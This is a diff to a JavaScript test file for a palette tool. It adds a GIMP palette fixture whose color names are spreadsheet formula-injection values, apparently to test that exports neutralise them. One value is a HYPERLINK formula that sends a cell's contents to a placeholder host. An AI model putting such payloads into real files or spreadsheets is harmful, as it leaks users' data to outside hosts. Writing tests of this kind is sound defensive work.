@@ -11,14 +11,21 @@ import { comparePaintRecipes, compareRecipes, loadCore, loadFigure, nativeOutput
 const core = await loadCore();
 const figure = await loadFigure();
 
-// The palette files of the tests: the GIMP palette of tests/data, and the palette reader's fuzz
-// seeds without their first byte (which tells the fuzz target how to hand out the rest), each
-// written to a file of its own.
+// The palette files of the tests: the GIMP palette of tests/data, one of names that a
+// spreadsheet would take for formulas, and the palette reader's fuzz seeds without their first
+// byte (which tells the fuzz target how to hand out the rest), each written to a file of its
+// own.
 const paletteFolder = mkdtempSync(path.join(os.tmpdir(), "tintavo-palettes-"));
 process.on("exit", () => rmSync(paletteFolder, { recursive: true, force: true }));
 const seeds = path.join(root, "tests/fuzz/seeds/palettereader");
+const formulas = path.join(paletteFolder, "formulas.gpl");
+writeFileSync(
+  formulas,
+  'GIMP Palette\n10 20 30\t=HYPERLINK("http://example.invalid/?x="&A1,"click")\n1 2 3\t@SUM(A1)\n4 5 6\t+1\n7 8 9\t-2\n9 9 9\t-\n',
+);
 const paletteFiles = [
   path.join(root, "tests/data/sunset.gpl"),
+  formulas,
   ...readdirSync(seeds).map((name) => {
     const file = path.join(paletteFolder, name);
     writeFileSync(file, readFileSync(path.join(seeds, name)).subarray(1));
